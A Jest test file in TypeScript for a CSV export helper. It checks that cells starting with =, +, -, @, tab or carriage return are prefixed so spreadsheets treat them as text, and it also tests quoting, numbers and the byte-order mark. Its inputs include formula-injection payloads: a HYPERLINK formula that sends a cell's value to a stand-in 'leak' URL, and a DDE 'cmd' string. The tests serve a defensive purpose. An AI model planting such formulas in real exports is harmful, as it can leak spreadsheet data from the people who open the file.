import { CSV_BOM, csvCell, csvFileContent, csvLine, csvText, spreadsheetSafe, unguardCell } from './csv';

describe('a cell that a spreadsheet would run is written as text', () => {
  it.each<[string, string]>([
    ['=HYPERLINK("http://x.example/?leak="&A1,"Click")', `"'=HYPERLINK(""http://x.example/?leak=""&A1,""Click"")"`],
    ['=1+2', `"'=1+2"`],
    ['+91 98765 43210', `"'+91 98765 43210"`],
    ['-2+3', `"'-2+3"`],
    ['@SUM(A1:A9)', `"'@SUM(A1:A9)"`],
    ['\t=cmd', `"'\t=cmd"`],
    ['\r=cmd', `"'\r=cmd"`],
    ['cmd|\' /C calc\'!A0', `"cmd|' /C calc'!A0"`], // not at the start: nothing to run
    ['Ravi = Bhai', '"Ravi = Bhai"'],
    ['रवि कुमार', '"रवि कुमार"'],
    ['முருகன்', '"முருகன்"'],
    ['Das, S.', '"Das, S."'],
    ['Ravi "Bhai"', '"Ravi ""Bhai"""'],
    ['', '""'],
  ])('%j → %s', (name, cell) => {
    expect(csvCell(name)).toBe(cell);
  });

  it.each<[number | null | undefined, string]>([
    [1500, '"1500"'],
    [0, '"0"'],
    [249.5, '"249.5"'],
    [null, '""'],
    [undefined, '""'],
    [Number.NaN, '""'],
  ])('the value %p is written as %s', (value, cell) => {
    expect(csvCell(value)).toBe(cell);
  });

  it('takes the guard off again, and only the guard', () => {
    for (const name of ['=1+2', '+91', '-x', '@me', "'quoted", 'plain']) expect(unguardCell(spreadsheetSafe(name))).toBe(name);
    expect(unguardCell("'plain")).toBe("'plain");
  });
});

describe('the text and the file', () => {
  it('lines joined by a line feed, none after the last', () => {
    expect(csvText(['Name', 'Amount'], [['A', 1], ['B', null]])).toBe('"Name","Amount"\n"A","1"\n"B",""');
    expect(csvLine([])).toBe('');
  });

  it('the file starts with one byte-order mark', () => {
    expect(csvFileContent('"a"')).toBe(`${CSV_BOM}"a"`);
    expect(csvFileContent(csvFileContent('"a"'))).toBe(`${CSV_BOM}"a"`);
    expect(new TextEncoder().encode(csvFileContent('x')).slice(0, 3)).toEqual(new Uint8Array([0xef, 0xbb, 0xbf]));
  });
});
